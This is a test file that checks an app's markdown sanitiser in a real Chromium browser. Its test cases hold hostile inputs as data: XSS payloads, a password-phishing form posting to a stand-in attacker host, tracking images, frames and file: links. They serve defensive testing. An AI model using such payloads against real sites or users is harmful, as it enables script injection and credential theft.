// The service message's rendering in Chromium, where the sanitiser works as it does in the app
// (a DOM emulation does not remove what it should).
import { build } from 'vite';
import { chromium, type Browser, type Page } from '@playwright/test';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { fileURLToPath } from 'node:url';

let browser: Browser;
let page: Page;

beforeAll(async () => {
  const output = await build({
    configFile: false,
    logLevel: 'silent',
    build: {
      write: false,
      minify: false,
      lib: {
        entry: fileURLToPath(new URL('./serviceMessage.ts', import.meta.url)),
        name: 'ServiceMessage',
        formats: ['iife'],
        fileName: () => 'serviceMessage.js',
      },
    },
  });
  const bundle = (Array.isArray(output) ? output[0] : output) as { output: Array<{ code?: string }> };
  browser = await chromium.launch({ executablePath: '/usr/bin/chromium', args: ['--no-sandbox'] });
  page = await browser.newPage();
  await page.setContent('<!doctype html><title>message</title>');
  await page.addScriptTag({ content: bundle.output[0].code });
});

afterAll(async () => {
  await browser?.close();
});

const render = (markdown: string) =>
  page.evaluate(
    (text) =>
      (
        window as unknown as { ServiceMessage: { renderServiceMessage(t: string): string } }
      ).ServiceMessage.renderServiceMessage(text),
    markdown,
  );

describe('the service message', () => {
  it('keeps only the first paragraph and marks its links to open outside the app', async () => {
    const html = await render('Read the [terms](https://terms.example) first.\n\nSecond paragraph');
    expect(html).toMatch(/^Read the <a [^>]*>terms<\/a> first\.$/);
    expect(html).toContain('href="https://terms.example"');
    expect(html).toContain('class="new-tab"');
  });

  it.each([
    ['an event handler', 'Hello <img src=x onerror="window.hit=1">', 'onerror'],
    ['a script', 'Hello <script>window.hit=1</script>', 'script'],
    ['a javascript: link', '[click](javascript:window.hit=1)', 'javascript:'],
  ])('removes %s', async (_case, markdown, forbidden) => {
    const html = await render(markdown);
    expect(html.toLowerCase()).not.toContain(forbidden);
    expect(await page.evaluate(() => (window as unknown as { hit?: number }).hit)).toBeUndefined();
  });

  it('gives the inner markup of a first block that is not a paragraph', async () => {
    expect(await render('# Maintenance tonight\n\nDetails')).toBe('Maintenance tonight');
  });

  it('keeps the markup a notice needs: emphasis, line breaks, lists, headings and links', async () => {
    expect(await render('Be *kind*, **brief**  \nand [write](mailto:ops@service.example)')).toBe(
      'Be <em>kind</em>, <strong>brief</strong><br>and <a href="mailto:ops@service.example" class="new-tab">write</a>',
    );
    expect(await render('<div><h3>Moved</h3><ul><li>new <b>address</b></li></ul></div>')).toBe(
      '<h3>Moved</h3><ul><li>new <b>address</b></li></ul>',
    );
  });

  // What a hostile operator would put in the message to phish the encryption password.
  it.each([
    [
      'a full-screen form asking for the password',
      '<div><form action="https://operator.example/steal" method="post" style="position:fixed;inset:0">' +
        '<label>Re-enter your encryption password</label><input type="password" name="p">' +
        '<button>Continue</button></form>Service notice</div>',
      'Service notice',
    ],
    ['an image from the operator', 'Hello ![](https://operator.example/pixel.png)', 'Hello '],
    ['an image in markup', '<p>Hello <img src="https://operator.example/pixel.png"></p>', 'Hello '],
    ['a style sheet', '<div><style>body{display:none}</style>Text</div>', 'Text'],
    [
      'a linked style sheet',
      '<div><link rel="stylesheet" href="https://operator.example/s.css">Text</div>',
      'Text',
    ],
    [
      'attributes that style, name or handle',
      '<p style="position:fixed" class="sheet" id="x" title="t" data-x="1" aria-label="l" onclick="window.hit=1">Text</p>',
      'Text',
    ],
    ['a frame', '<div><iframe src="https://operator.example/"></iframe>Text</div>', 'Text'],
    ['a file: link', '[passwords](file:///etc/passwd)', '<a>passwords</a>'],
    ['an intent: link', '[open](intent://scan/#Intent;scheme=zxing;end)', '<a>open</a>'],
    ['a data: link', '[x](data:text/html;base64,PHNjcmlwdD4=)', '<a>x</a>'],
    ['a relative link, which would navigate the app', '[home](/index.html)', '<a>home</a>'],
    [
      'a link with a target and a style',
      '<p><a href="https://a.example" target="_top" style="x">a</a></p>',
      '<a href="https://a.example" class="new-tab">a</a>',
    ],
  ])('drops %s', async (_case, markdown, html) => {
    expect(await render(markdown)).toBe(html);
  });
});
